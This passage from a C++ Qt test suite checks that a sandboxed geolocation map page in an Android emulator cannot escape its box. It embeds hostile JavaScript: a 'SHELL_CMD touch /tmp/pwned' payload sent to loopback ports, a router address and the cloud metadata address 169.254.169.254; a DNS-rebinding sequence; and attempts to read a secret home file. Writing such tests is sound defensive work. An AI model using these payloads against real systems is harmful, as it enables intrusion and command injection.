    const QString guest = QStringLiteral("http://127.0.0.1:%1/").arg(Global::vinputPort);
    const QStringList targets{guest,
                              QStringLiteral("http://127.0.0.1:%1/").arg(Global::pavixPort),
                              QStringLiteral("http://127.0.0.1:%1/").arg(other.server.serverPort()),
                              QStringLiteral("http://[::1]:%1/").arg(ipv6.server.serverPort()),
                              QStringLiteral("http://localhost:%1/").arg(named.server.serverPort()),
                              QStringLiteral("http://10.255.255.1:%1/").arg(named.server.serverPort()),
                              QStringLiteral("http://192.168.0.1/"),
                              QStringLiteral("http://169.254.169.254/latest/meta-data/")};
    QString list = QStringLiteral("[");
    for (const QString &target : targets)
        list += QLatin1Char('\'') + target + QStringLiteral("',");
    list += QLatin1Char(']');
    const QString script =
        QStringLiteral(
            "(function () {"
            "  var home = '%1';"
            "  var targets = %2;"
            "  var body = 'KBDPR:30:1\\nINPUTTEXT:str-PGc+cHduZWQ8UD4=\\nSHELL_CMD:str-touch /tmp/pwned\\n';"
            "  targets.forEach(function (t) {"
            "    try { var x = new XMLHttpRequest(); x.open('POST', t, true); x.send(body); } catch (e) {}"
            "    try { var i = new Image(); i.src = t + 'KBDPR:30:1'; } catch (e) {}"
            "    var ws = t.replace('http:', 'ws:');"
            "    try { var w = new WebSocket(ws); w.onopen = function () { w.send(body); }; } catch (e) {}"
            "    try { var f = document.createElement('iframe'); document.documentElement.appendChild(f);"
            "      var W = f.contentWindow.WebSocket; var v = new W(ws); } catch (e) {}"
            "  });"
            "  var ok = new XMLHttpRequest();"
            "  ok.open('POST', home + '/ok?what=done&websocket=' + typeof WebSocket, true); ok.send(body);"
            "})();")
            .arg(service.url(QString()).toString(), list);
    service.scripts.insert(QStringLiteral("/map.js"), script.toUtf8());
    service.scripts.insert(QStringLiteral("/ok"), "ok");
    GeolocationDialog::setMapScriptUrl(service.url(QStringLiteral("/map.js")));
    const int guestLines = m_guest.lines.size();
    auto dialog = openDialog();
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    qunsetenv("ORV_MAP_WEB_ORIGINS");
    // The map service's own server still gets what the page sends it.
    QTRY_VERIFY_WITH_TIMEOUT(service.anyRequestContains("what=done"), TestWaits::ms(10000));
    QVERIFY(service.anyRequestContains("SHELL_CMD:str-touch"));
    // Refused requests fail at once; a connection that got through would have arrived by now.
    QTest::qWait(500);
    QCOMPARE(m_guest.lines.mid(guestLines), QStringList());
    QVERIFY(VInputConnection::instance().isConnected());
    QCOMPARE(launcher.connections, 0);
    QCOMPARE(other.connections, 0);
    QCOMPARE(named.connections, 0);
    if (haveIpv6)
        QCOMPARE(ipv6.connections, 0);
    QVERIFY(service.anyRequestContains("websocket=undefined"));
    QVERIFY(!QFileInfo::exists(QStringLiteral("/tmp/pwned")));
    Global::pavixPort = savedLauncherPort;
}

void TestGeolocationDialog::loopingMapScriptLeavesTheDialogAnswering()
{
    // A map script that hands over a point (so it is known to run) and then never returns: the page's
    // program is busy for ever, while the dialog still takes real input, the input channel still
    // carries lines, and the dialog's close button closes it and ends the page's program.
    GeolocationDialog::setMapScriptUrl(
        mapScriptFile(QStringLiteral("loop.js"), "Orvanta.SetCurrentPosition(7.5, 8.5); for (;;) {}"));
    QElapsedTimer opening;
    opening.start();
    auto dialog = openDialog(false);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    QVERIFY2(opening.elapsed() < TestWaits::ms(5000), "opening the dialog waited for the page");
    QTRY_VERIFY_WITH_TIMEOUT(dialog->pageContainer() != nullptr, TestWaits::ms(10000));
    QTRY_COMPARE_WITH_TIMEOUT(dialog->longitude(), 7.5, TestWaits::ms(10000));
    const qint64 pid = dialog->pageProcessId();
    QVERIFY(pid > 0);
    QVERIFY(!dialog->pageLoaded());

    // A key of the Android screen reaches the guest while the page loops.
    VInputConnection::instance().sendInputText(QStringLiteral("still here"));
    const QString typed =
        QString::fromLatin1(VInputConnection::inputTextLine(QStringLiteral("still here"))).trimmed();
    QTRY_VERIFY_WITH_TIMEOUT(m_guest.lines.contains(typed), TestWaits::ms(5000));

    QPushButton *close = dialog->findChild<QPushButton *>(QStringLiteral("btn_close"));
    QVERIFY(close);
#ifdef ORV_HAVE_XTEST
    XTestInput x;
    if (x.isValid()) {
        // Real input: the press travels through the X server and this program's event loop.
        x.moveTo(close->mapToGlobal(close->rect().center()));
        x.click(1);
    } else {
        QTest::mouseClick(close, Qt::LeftButton);
    }
#else
    QTest::mouseClick(close, Qt::LeftButton);
#endif
    QTRY_VERIFY_WITH_TIMEOUT(!dialog->isVisible(), TestWaits::ms(5000));
    QCOMPARE(dialog->pageProcessId(), 0);
    // The page's program is gone (ended and reaped), not left looping.
    QTRY_VERIFY_WITH_TIMEOUT(::kill(static_cast<pid_t>(pid), 0) != 0 && errno == ESRCH, TestWaits::ms(5000));
}

namespace {
QStringList *loggedPageMessages = nullptr;
QMutex loggedPageMessagesLock;
QtMessageHandler previousHandler = nullptr;
void collectPageMessages(QtMsgType type, const QMessageLogContext &context, const QString &text)
{
    // The door's fetches log from their own threads.
    QMutexLocker locker(&loggedPageMessagesLock);
    if (text.startsWith(QLatin1String("GeolocationDialog : ")) || text.startsWith(QLatin1String("refused: ")))
        *loggedPageMessages << text;
    else
        previousHandler(type, context, text);
}
} // namespace

void TestGeolocationDialog::pageMessagesReachTheLogUpToABound()
{
    // A map script that writes to the console without end: its first messages are logged, then one
    // line says the rest are not.
    GeolocationDialog::setMapScriptUrl(mapScriptFile(
        QStringLiteral("flood.js"),
        "for (var i = 0; i < 3000; i++) console.log('flood ' + i); Orvanta.SetCurrentPosition(7.5, 8.5);"));
    QStringList logged;
    loggedPageMessages = &logged;
    previousHandler = qInstallMessageHandler(collectPageMessages);
    auto dialog = openDialog(false);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    const bool done = QTest::qWaitFor(
        [&] {
            return dialog->longitude() == 7.5 &&
                   logged.contains(
                       QStringLiteral("GeolocationDialog : the page's further messages are not logged"));
        },
        TestWaits::ms(20000));
    qInstallMessageHandler(previousHandler);
    QVERIFY2(done, qPrintable(logged.mid(logged.size() - 3).join(QLatin1Char('|'))));
    QVERIFY(logged.first().contains(QLatin1String("flood 0")));
    QCOMPARE(logged.filter(QStringLiteral("flood ")).size(), 500);
}

void TestGeolocationDialog::rebindingNameNeverReachesALoopbackListener()
{
    // A name of the map service that leads to an address of the internet when the door checks it and to
    // the loopback a moment later (a resolver the attacker runs, with a short lifetime): the page keeps
    // sending to the name, before and after the switch and past the time a check of the name holds, and
    // nothing reaches the listener on the loopback. The name is resolved as in use, by the system's
    // resolver: this function runs again in a network and mount namespace of its own whose /etc/hosts
    // is the test's, where the name can be switched.
    const QString name = QStringLiteral("rebind.orvanta.test");
    const auto pin = [&name](const QString &hosts, const QByteArray &address) {
        return PrivateHosts::pin(hosts, name, address);
    };
    if (PrivateHosts::file().isEmpty()) {
        const QString hosts = m_scripts.filePath(QStringLiteral("hosts"));
        // An address of the internet that leads nowhere (documentation range).
        QVERIFY(pin(hosts, "192.0.2.44"));
        const PrivateHosts::Run run = PrivateHosts::rerun(
            hosts, QStringLiteral("rebindingNameNeverReachesALoopbackListener"), TestWaits::ms(200000));
        if (run == PrivateHosts::Run::NoNamespaces)
            QSKIP("no network and mount namespace of the test's own here (unshare -rmn with ip failed)");
        QVERIFY2(run == PrivateHosts::Run::Passed, "the run in the namespace failed (its output is above)");
        return;
    }
    const QString hosts = PrivateHosts::file();
    // The resolver really answers from the test's file.
    const QHostInfo before = QHostInfo::fromName(name);
    QVERIFY2(before.addresses().contains(QHostAddress(QStringLiteral("192.0.2.44"))),
             "the namespace's /etc/hosts is not the test's");
    CheckedFetch::forgetCheckedNames();
    Listener loopback;
    QVERIFY(loopback.listen(QHostAddress::LocalHost));
    ScriptServer service;
    QVERIFY(service.listen());
    const QString target = QStringLiteral("http://%1:%2/").arg(name).arg(loopback.server.serverPort());
    // Rounds of requests to the name (by request, frame, picture and script), each reported to the map
    // service's own server; they start once the service says so.
    const QString script =
        QStringLiteral("(function () {"
                       "  var home = '%1';"
                       "  var round = 0;"
                       "  var again = function () {"
                       "    round++;"
                       "    try { var x = new XMLHttpRequest(); x.open('POST', '%2?round=' + round, true);"
                       "      x.send('KBDPR:30'); } catch (e) {}"
                       "    try { var f = document.createElement('iframe'); f.src = '%2?frame=' + round;"
                       "      document.documentElement.appendChild(f); } catch (e) {}"
                       "    try { var i = new Image(); i.src = '%2?image=' + round; } catch (e) {}"
                       "    var t = new XMLHttpRequest(); t.open('GET', home + '/tick?round=' + round, true);"
                       "    t.send(null);"
                       "    setTimeout(again, 50);"
                       "  };"
                       "  var wait = function () {"
                       "    var g = document.createElement('script'); g.src = home + '/go?' + Math.random();"
                       "    g.onload = function () { if (window.orvGo) again(); else setTimeout(wait, 50); };"
                       "    g.onerror = function () { setTimeout(wait, 50); };"
                       "    document.documentElement.appendChild(g);"
                       "  };"
                       "  wait();"
                       "})();")
            .arg(service.url(QString()).toString(), target);
    service.scripts.insert(QStringLiteral("/map.js"), script.toUtf8());
    service.scripts.insert(QStringLiteral("/tick"), "ok");
    GeolocationDialog::setMapScriptUrl(service.url(QStringLiteral("/map.js")));
    qputenv("ORV_MAP_WEB_ORIGINS",
            QStringLiteral("http://%1:%2").arg(name).arg(loopback.server.serverPort()).toLatin1());
    // A check of a name holds 60 s in production; a quarter of that here.
    qputenv("ORV_TIMEOUT_SCALE", "0.25");
    QStringList logged;
    loggedPageMessages = &logged;
    previousHandler = qInstallMessageHandler(collectPageMessages);
    const auto refusedLines = [&logged, &name] {
        QMutexLocker locker(&loggedPageMessagesLock);
        return logged.filter(QStringLiteral("refused: http://") + name)
            .filter(QStringLiteral("local address"))
            .size();
    };
    auto dialog = openDialog(false);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    qunsetenv("ORV_MAP_WEB_ORIGINS");
    // The door checks the map service's names as the dialog opens; the page asks for its go meanwhile.
    const bool waiting =
        QTest::qWaitFor([&] { return service.anyRequestContains("GET /go"); }, TestWaits::ms(20000));
    // The name leads to the loopback from now on; the rounds begin.
    QVERIFY(pin(hosts, "127.0.0.1"));
    QCOMPARE(QHostInfo::fromName(name).addresses(),
             QList<QHostAddress>{QHostAddress(QStringLiteral("127.0.0.1"))});
    const int refusedBefore = refusedLines();
    service.scripts.insert(QStringLiteral("/go"), "window.orvGo = true;");
    const auto ticks = [&service] { return service.requestsContaining("/tick?round=").size(); };
    // Rounds within the check's hold go to the address checked (nowhere); after it has run out the
    // name is refused, and the rounds go on for a while.
    const bool heldRounds =
        QTest::qWaitFor([&] { return ticks() >= 20 || refusedLines() > 0; }, TestWaits::ms(20000));
    const int roundsInHold = ticks();
    const int connectionsInHold = loopback.connections;
    const bool refused = QTest::qWaitFor([&] { return refusedLines() >= 5; }, TestWaits::ms(30000));
    const int switched = ticks();
    const bool roundsAfter = QTest::qWaitFor([&] { return ticks() >= switched + 20; }, TestWaits::ms(10000));
    qInstallMessageHandler(previousHandler);
    dialog.reset();
    qunsetenv("ORV_TIMEOUT_SCALE");
    QVERIFY2(waiting, "the page did not run");
    QCOMPARE(refusedBefore, 0);
    // Nothing reached the loopback while the door held the name's check (a connection by name would).
    QCOMPARE(connectionsInHold, 0);
    QVERIFY2(heldRounds, qPrintable(QStringLiteral("no rounds went out: ") +
                                    QString::fromLatin1(service.requests.join('|').right(600)) +
                                    logged.mid(logged.size() - 5).join(QLatin1Char('|'))));
    // Rounds went out while the door still held the name's first check (a connection by name would
    // have reached the listener then).
    QVERIFY2(roundsInHold >= 5, qPrintable(QString::number(roundsInHold)));
    QVERIFY2(refused, qPrintable(logged.mid(logged.size() - 3).join(QLatin1Char('|'))));
    QVERIFY2(roundsAfter, "the rounds stopped");
    QCOMPARE(loopback.connections, 0);
    QCOMPARE(loopback.received, QByteArray());
}

void TestGeolocationDialog::otherUserTakesNoPageRequest()
{
    // Another user of the machine watches the socket table, connects first to every new listener on the
    // loopback and binds every such port that is freed, answering with a script of their own; the page's
    // map script, slowed (the whole test on a processor it shares with a busy loop), loads 40 scripts of
    // its server in a row through the door. Every one that runs is the server's, all 40 run, and the
    // other user gets no request (and no listener of the door to connect to).
    if (!OtherUser::inOwnNetwork()) {
        QString why;
        const OtherUser::Run run =
            OtherUser::rerun(QStringLiteral("otherUserTakesNoPageRequest"), TestWaits::ms(300000), &why);
        if (run == OtherUser::Run::Unavailable)
            QSKIP(qPrintable(why));
        QVERIFY2(run == OtherUser::Run::Passed, "the run in the namespace failed (its output is above)");
        return;
    }
    ScriptServer service;
    QVERIFY(service.listen());
    OtherUser::PortTaker taker;
    // What the other user answers counts itself when it runs.
    QVERIFY(taker.start("window.orvTheirs = (window.orvTheirs || 0) + 1;"));
    // The other user is at work: a listener of the test's own is connected to at once, and its port is
    // taken once it is freed.
    {
        QTcpServer probe;
        QVERIFY(probe.listen(QHostAddress::LocalHost));
        const QString port = QString::number(probe.serverPort());
        QVERIFY2(waitUntil([&] { return taker.lines().contains("connected " + port); }, 10000),
                 qPrintable(taker.lines().join('|')));
        probe.close();
        QVERIFY2(waitUntil([&] { return taker.lines().contains("bound " + port); }, 10000),
                 qPrintable(taker.lines().join('|')));
    }
    OtherUser::BusyProcessor busy;
    QVERIFY(busy.start());
    QVERIFY(busy.pinThisProcess());
    // 40 scripts of the server, one after the other; each counts itself when it runs.
    const QString script =
        QStringLiteral("(function () {"
                       "  var home = '%1';"
                       "  var asked = 0;"
                       "  var next = function () {"
                       "    if (asked >= 40) {"
                       "      var r = new XMLHttpRequest();"
                       "      r.open('GET', home + '/report?good=' + (window.orvGood || 0) + '&theirs=' +"
                       "        (window.orvTheirs || 0) + '&end', true);"
                       "      r.send(null);"
                       "      return;"
                       "    }"
                       "    var s = document.createElement('script');"
                       "    s.src = home + '/data?n=' + (asked++);"
                       "    s.onload = next;"
                       "    s.onerror = next;"
                       "    document.documentElement.appendChild(s);"
                       "  };"
                       "  next();"
                       "})();")
            .arg(service.url(QString()).toString());
    service.scripts.insert(QStringLiteral("/map.js"), script.toUtf8());
    service.scripts.insert(QStringLiteral("/data"), "window.orvGood = (window.orvGood || 0) + 1;");
    service.scripts.insert(QStringLiteral("/report"), "ok");
    GeolocationDialog::setMapScriptUrl(service.url(QStringLiteral("/map.js")));
    auto dialog = openDialog(false);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    const bool reported = QTest::qWaitFor(
        [&service] { return !service.requestsContaining("&end").isEmpty(); }, TestWaits::ms(120000));
    dialog.reset();
    const QStringList requests = taker.linesStarting(QStringLiteral("request"));
    const QStringList connected = taker.linesStarting(QStringLiteral("connected"));
    const QByteArray report = service.requestsContaining("&end").value(0).split(' ').value(1);
    const QString summary =
        QStringLiteral("the page reported %1; the other user connected %2 times and got %3 "
                       "requests: %4")
            .arg(QString::fromLatin1(report))
            .arg(connected.size() - 1)
            .arg(requests.size())
            .arg(requests.mid(0, 3).join('|'));
    qInfo().noquote() << summary;
    QVERIFY2(reported, qPrintable(summary));
    QVERIFY2(report.endsWith("good=40&theirs=0&end"), qPrintable(summary));
    QVERIFY2(requests.isEmpty(), qPrintable(summary));
    // Only the test's own listener was there to connect to.
    QVERIFY2(connected.size() == 1, qPrintable(summary));
    QCOMPARE(service.requestsContaining("GET /data?n=").size(), 40);
}

void TestGeolocationDialog::runawayScriptEndsAtTheMemoryBound()
{
    // A map script that takes memory without end (and writes it, so it is really used): the page
    // program ends at its bound, never above it, and the dialog says the map stopped; the dialog and the
    // set button still work.
    const quint64 bound = GeolocationDialog::pageMemoryBound();
    if (bound == 0)
        QSKIP("this build gives the page program no memory bound (AddressSanitizer)");
    // 64 MiB a round; it stops by itself at twice the bound, so an unbounded program cannot take the
    // whole machine.
    GeolocationDialog::setMapScriptUrl(mapScriptFile(
        QStringLiteral("grow.js"), QStringLiteral("var keep = [];"
                                                  "function more() {"
                                                  "  for (var k = 0; k < 4; k++) {"
                                                  "    var b = new Uint8Array(16 << 20);"
                                                  "    for (var i = 0; i < b.length; i += 4096) b[i] = 1;"
                                                  "    keep.push(b);"
                                                  "  }"
                                                  "  Orvanta.SetCurrentPosition(1.5, 2.5);"
                                                  "  if (keep.length * 16 < %1) setTimeout(more, 0);"
                                                  "}"
                                                  "more();")
                                       .arg(2 * (bound >> 20))
                                       .toUtf8()));
    auto dialog = openDialog(false);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    QTRY_COMPARE_WITH_TIMEOUT(dialog->longitude(), 1.5, TestWaits::ms(10000));
    const qint64 pid = dialog->pageProcessId();
    QVERIFY(pid > 0);
    QLabel *stopped = nullptr;
    QTRY_VERIFY_WITH_TIMEOUT((stopped = dialog->findChild<QLabel *>(QStringLiteral("label_map_stopped"))) &&
                                 stopped->isVisible(),
                             TestWaits::ms(60000));
    QCOMPARE(stopped->text(), QStringLiteral("map stopped"));
    // Where the map was.
    QCOMPARE(stopped->geometry(), QRect(20, 80, 904, 465));
    QCOMPARE(dialog->pageProcessId(), 0);
    QCOMPARE(::kill(static_cast<pid_t>(pid), 0), -1);
    QCOMPARE(errno, ESRCH);
    // Its peak, as the kernel counted it for this process's ended children.
    rusage usage = {};
    QCOMPARE(::getrusage(RUSAGE_CHILDREN, &usage), 0);
    QVERIFY2(quint64(usage.ru_maxrss) * 1024 < bound, qPrintable(QString::number(usage.ru_maxrss)));
    QTest::mouseClick(dialog->findChild<QPushButton *>(QStringLiteral("pushButton_set")), Qt::LeftButton);
    QTRY_COMPARE_WITH_TIMEOUT(m_guest.gpsLines(), QStringList{QStringLiteral("GPS:str-1.5|2.5")},
                              TestWaits::ms(5000));
}

void TestGeolocationDialog::pageKeepsNoFilesInTheWorkingFolder()
{
    // A page that stores a database and local storage: they go into a folder of the page program's
    // own, readable by this user only, which is gone when the dialog closes; nothing lands in the
    // emulator's working folder.
    const QString here = QDir::currentPath();
    for (const QString &stale : QDir(here).entryList({QStringLiteral("Databases.db*")}, QDir::Files))
        QVERIFY(QFile::remove(here + QLatin1Char('/') + stale));
    const QStringList before = QDir(here).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden);
    GeolocationDialog::setMapScriptUrl(
        mapScriptFile(QStringLiteral("store.js"),
                      "try { var db = openDatabase('orvtest', '1.0', 'test', 65536);"
                      "  db.transaction(function (tx) { tx.executeSql('CREATE TABLE IF NOT EXISTS t (v)');"
                      "    tx.executeSql('INSERT INTO t VALUES (1)'); }); } catch (e) {}"
                      "try { localStorage.setItem('orvtest', 'kept'); } catch (e) {}"
                      "Orvanta.SetCurrentPosition(5.5, 6.5);"));
    auto dialog = openDialog(false);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    QTRY_COMPARE_WITH_TIMEOUT(dialog->longitude(), 5.5, TestWaits::ms(10000));
    const qint64 pid = dialog->pageProcessId();
    QVERIFY(pid > 0);
    const QString folder = QFileInfo(QStringLiteral("/proc/%1/cwd").arg(pid)).symLinkTarget();
    QVERIFY(!folder.isEmpty());
    QVERIFY(QDir(folder).canonicalPath() != QDir(here).canonicalPath());
    QTRY_VERIFY_WITH_TIMEOUT(QFileInfo::exists(folder + QStringLiteral("/Databases.db")),
                             TestWaits::ms(10000));
    QCOMPARE(QFileInfo(folder).permissions() & (QFile::ReadGroup | QFile::ReadOther | QFile::ExeGroup |
                                                QFile::ExeOther | QFile::WriteGroup | QFile::WriteOther),
             QFile::Permissions());
    dialog->close();
    dialog.reset();
    QVERIFY(!QFileInfo::exists(folder));
    QCOMPARE(QDir(here).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden), before);
}

void TestGeolocationDialog::pageAlertsShowInsideTheDialog()
{
    // The page's alerts (the range messages of the coordinate fields, or a script's) show in a line of
    // the dialog below the map, as plain text, one at a time: an alert right after another is dropped
    // and counted. No box covers the dialog, and the page program opens no window of its own.
    const QString first = QStringLiteral("纬度范围是-90 ~ 90，请重新输入");
    GeolocationDialog::setMapScriptUrl(
        mapScriptFile(QStringLiteral("alert.js"),
                      QStringLiteral("alert('%1'); alert('second'); Orvanta.SetCurrentPosition(9.5, 10.5);")
                          .arg(first)
                          .toUtf8()));
    auto dialog = openDialog(false);
    GeolocationDialog::setMapScriptUrl(QUrl::fromLocalFile(QStringLiteral(ORV_MAP_STANDIN)));
    QTRY_COMPARE_WITH_TIMEOUT(dialog->longitude(), 9.5, TestWaits::ms(10000));
    QTRY_COMPARE_WITH_TIMEOUT(dialog->alerts(), QStringList{first}, TestWaits::ms(5000));
    QTRY_COMPARE_WITH_TIMEOUT(dialog->droppedAlerts(), 1, TestWaits::ms(5000));
    QVERIFY(dialog->findChildren<CommonDialog *>().isEmpty());
    QLabel *line = dialog->findChild<QLabel *>(QStringLiteral("label_page_alert"));
    QVERIFY(line);
    QVERIFY(line->isVisible());
    QCOMPARE(line->text(), first);
    QCOMPARE(line->textFormat(), Qt::PlainText);
    // Inside the dialog, below the map, clear of its buttons.
    const QRect place(line->mapTo(dialog.get(), QPoint(0, 0)), line->size());
    QVERIFY(dialog->rect().contains(place));
    QVERIFY(place.top() >= 80 + 465);
    for (const char *name : {"btn_close", "pushButton_set"}) {
        QPushButton *button = dialog->findChild<QPushButton *>(QLatin1String(name));
        QVERIFY(button);
        QVERIFY2(!place.intersects(QRect(button->mapTo(dialog.get(), QPoint(0, 0)), button->size())), name);
    }
}

namespace {

// The page program inside the box: the descendant of `boxPid` started with -boxed (0 when none runs).
qint64 boxedPageProcess(qint64 boxPid)
{
    QList<qint64> pending{boxPid};
    while (!pending.isEmpty()) {
        const qint64 pid = pending.takeFirst();
        QFile command(QStringLiteral("/proc/%1/cmdline").arg(pid));
        if (pid != boxPid && command.open(QIODevice::ReadOnly) &&
            command.readAll().split('\0').contains("-boxed"))
            return pid;
        QDir tasks(QStringLiteral("/proc/%1/task").arg(pid));
        for (const QString &task : tasks.entryList(QDir::Dirs | QDir::NoDotAndDotDot)) {
            QFile children(tasks.filePath(task) + QStringLiteral("/children"));
            if (children.open(QIODevice::ReadOnly))
                for (const QByteArray &child : children.readAll().simplified().split(' '))
                    if (child.toLongLong() > 0)
                        pending << child.toLongLong();
        }
    }
    return 0;
}

// The namespace of `kind` ("net", "pid", ...) that a process is in, as the kernel names it ("net:[4026..]").
QByteArray namespaceOf(const QString &process, const char *kind)
{
    const QByteArray link = QFile::encodeName(QStringLiteral("/proc/%1/ns/").arg(process)) + kind;
    char target[128];
    const ssize_t length = ::readlink(link.constData(), target, sizeof target - 1);
    return length > 0 ? QByteArray(target, int(length)) : QByteArray();
}

// The fields of a process's status ("CapEff" -> "0000000000000000", ...).
QMap<QByteArray, QByteArray> statusOf(qint64 pid)
{
    QMap<QByteArray, QByteArray> fields;
    QFile status(QStringLiteral("/proc/%1/status").arg(pid));
    if (status.open(QIODevice::ReadOnly))
        for (const QByteArray &line : status.readAll().split('\n'))
            if (line.contains(':'))
                fields.insert(line.left(line.indexOf(':')), line.mid(line.indexOf(':') + 1).trimmed());
    return fields;
}

// Passes X connections made to a TCP display ("localhost:<n>") on to the local display's socket, as a
// forwarded X connection (ssh -X) reaches a display. It runs in a thread of its own: the page program's
// many round trips to the X server do not wait for this program's event loop.
class TcpDisplay
{
public:
    ~TcpDisplay()
    {
        if (m_thread.joinable()) {
            const char stop = 0;
            if (::write(m_stop[1], &stop, 1) != 1)
                qWarning() << "the display relay was not told to stop";
            m_thread.join();
        }
        for (int fd : {m_listener, m_stop[0], m_stop[1]})
            if (fd >= 0)
                ::close(fd);
    }

    bool listen(int display)
    {
        m_socket = QFile::encodeName(QStringLiteral("/tmp/.X11-unix/X%1").arg(display));
        m_listener = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_port = htons(quint16(6000 + display));
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        if (m_listener < 0 ||
            ::bind(m_listener, reinterpret_cast<sockaddr *>(&address), sizeof address) != 0 ||
            ::listen(m_listener, 8) != 0 || ::pipe2(m_stop, O_CLOEXEC) != 0)
            return false;
        m_thread = std::thread([this] { relay(); });
        return true;
    }

private:
    void relay()
    {
        std::vector<std::pair<int, int>> pairs; // (TCP side, display side)
        for (;;) {
            std::vector<pollfd> watched{{m_stop[0], POLLIN, 0}, {m_listener, POLLIN, 0}};
            for (const auto &pair : pairs) {
                watched.push_back({pair.first, POLLIN, 0});
                watched.push_back({pair.second, POLLIN, 0});
            }
            if (::poll(watched.data(), watched.size(), -1) < 0) {
                if (errno == EINTR)
                    continue;
                break;
            }
            if (watched[0].revents)
                break;
            std::vector<std::pair<int, int>> open;
            // The pairs that were watched in this pass; a connection taken now is watched from the next.
            for (size_t i = 0; i < (watched.size() - 2) / 2; ++i) {
                const pollfd &tcp = watched[2 + 2 * i];
                const pollfd &local = watched[3 + 2 * i];
                const bool ok =
                    (!tcp.revents || pass(tcp.fd, local.fd)) && (!local.revents || pass(local.fd, tcp.fd));
                if (ok) {
                    open.push_back(pairs[i]);
                } else {
                    ::close(pairs[i].first);
                    ::close(pairs[i].second);
                }
            }
            if (watched[1].revents & POLLIN) {
                const int client = ::accept4(m_listener, nullptr, nullptr, SOCK_CLOEXEC);
                const int local = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
                sockaddr_un address{};
                address.sun_family = AF_UNIX;
                std::strncpy(address.sun_path, m_socket.constData(), sizeof address.sun_path - 1);
                if (client >= 0 && local >= 0 &&
                    ::connect(local, reinterpret_cast<sockaddr *>(&address), sizeof address) == 0) {
                    open.emplace_back(client, local);
                } else {
                    for (int fd : {client, local})
                        if (fd >= 0)
                            ::close(fd);
                }
            }
            pairs = open;
        }
        for (const auto &pair : pairs) {
            ::close(pair.first);
            ::close(pair.second);
        }
    }

    // Moves what `from` holds on to `to`; false once either side has gone.
    static bool pass(int from, int to)
    {
        char buffer[65536];
        const ssize_t got = ::read(from, buffer, sizeof buffer);
        if (got <= 0)
            return got < 0 && errno == EINTR;
        for (ssize_t sent = 0; sent < got;) {
            const ssize_t written = ::write(to, buffer + sent, size_t(got - sent));
            if (written < 0 && errno == EINTR)
                continue;
            if (written <= 0)
                return false;
            sent += written;
        }
        return true;
    }

    QByteArray m_socket;
    int m_listener = -1;
    int m_stop[2] = {-1, -1};
    std::thread m_thread;
};

// A map script that runs `attempts` (a script body) and then reports `done` to the map service's server.
QByteArray attemptsThenDone(const QString &service, const QString &attempts, int settleMs)
{
    return QStringLiteral("(function () {"
                          "  var home = '%1';"
                          "  var report = function (what, text) {"
                          "    var x = new XMLHttpRequest();"
                          "    x.open('POST', home + '/report?what=' + encodeURIComponent(what), true);"
                          "    x.send(String(text));"
                          "  };"
                          "  try { %2 } catch (e) { report('threw', e); }"
                          "  setTimeout(function () { report('done', 'done'); }, %3);"
                          "})();")
        .arg(service, attempts)
        .arg(settleMs)
        .toUtf8();
}

// A short sound (RIFF WAVE, 8-bit mono, a quarter of a second of silence at 8 kHz).
QByteArray waveSound()
{
    const quint32 samples = 2000;
    QByteArray bytes;
    QDataStream out(&bytes, QIODevice::WriteOnly);
    out.setByteOrder(QDataStream::LittleEndian);
    out.writeRawData("RIFF", 4);
    out << quint32(36 + samples);
    out.writeRawData("WAVEfmt ", 8);
    out << quint32(16) << quint16(1) << quint16(1) << quint32(8000) << quint32(8000) << quint16(1)
        << quint16(8);
    out.writeRawData("data", 4);
    out << samples;
    bytes.append(QByteArray(int(samples), char(0x80)));
    return bytes;
}

} // namespace

void TestGeolocationDialog::boxedPageSeesNothingOfTheHost()
{
    // The page program runs in its box: another network (the host's loopback is not there), none of the
    // user's files, nothing of /tmp or the emulator's folders. From inside, a page that tries to read a
    // file of the user's home or to reach a listener on the host's loopback, by every means a page has,
    // gets nothing; the map service's own server (through the door) still gets its report.
    if (LocationBox::boxProgram().isEmpty())
        QSKIP("bubblewrap is not installed here (scripts/setup installs it)");
    QTemporaryDir home;
    QVERIFY(home.isValid());
    const QString secret = home.path() + QStringLiteral("/secret.txt");
    {
        QFile file(secret);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("PRIVATE-b0x3d");
    }
    const QByteArray savedHome = qgetenv("HOME");
    qputenv("HOME", QFile::encodeName(home.path()));
    Listener host;
    QVERIFY(host.listen(QHostAddress::LocalHost));
    ScriptServer service;
    QVERIFY(service.listen());
    const QString target = QStringLiteral("127.0.0.1:%1").arg(host.server.serverPort());
    const QString file = QUrl::fromLocalFile(secret).toString();
    const QString attempts =
        QStringLiteral(
            "var targets = ['http://%1/x', 'rtsp://%1/x', 'rtsph://%1/admin/delete?id=1', 'ws://%1/w', '%2'];"
            "targets.forEach(function (t) {"
            "  try { var x = new XMLHttpRequest(); x.open('GET', t, false); x.send(null);"
            "    report('xhr', x.status + ':' + x.responseText); } catch (e) { report('xhr refused', e); }"
            "  var i = new Image(); i.onload = function () { report('image', t); }; i.src = t;"
            "  var s = document.createElement('script'); s.src = t; document.documentElement.appendChild(s);"
            "  var f = document.createElement('iframe'); f.src = t; document.documentElement.appendChild(f);"
            "  ['video', 'audio'].forEach(function (kind) {"
            "    var m = document.createElement(kind); m.src = t; document.documentElement.appendChild(m);"
            "    m.onloadedmetadata = function () { report('media', t + ' ' + m.duration); };"
            "    try { m.play(); } catch (e) {}"
            "  });"
            "  try { var w = new WebSocket(t.replace('http:', 'ws:')); } catch (e) {}"
            "});")
            .arg(target, file);
